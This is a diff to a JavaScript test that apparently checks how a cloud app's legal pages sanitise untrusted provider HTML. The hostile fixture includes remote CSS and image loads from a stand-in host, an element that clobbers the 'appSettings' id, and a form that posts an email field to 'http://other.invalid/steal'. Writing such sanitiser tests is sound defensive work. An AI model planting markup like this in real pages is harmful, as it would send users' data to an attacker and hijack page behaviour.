@@ -125,7 +125,7 @@ describe('legal views in the cloud pages', () => {
       <style>@import url(http://other.invalid/x.css); .kept { color: rgb(1, 2, 3); background-image: url(http://other.invalid/bg.png); }</style>
       <h1 class="kept" style="background: url(http://other.invalid/h.png)">Privacy Policy of Compressor Cloud</h1>
       <a id="appSettings" href="http://other.invalid/">Provider</a>
-      <form name="__x" action="http://other.invalid/steal"><input name="email"></form>`;
+      <form name="__x" action="http://other.invalid/steal"><input name="email" aria-label="E-mail"></form>`;
     const opened = await openLegalPage('/legal/privacyPolicy', {
       provider: (url) => providerAnswer(url.endsWith('/no-markup') ? 'Privacy' : HOSTILE),
     });
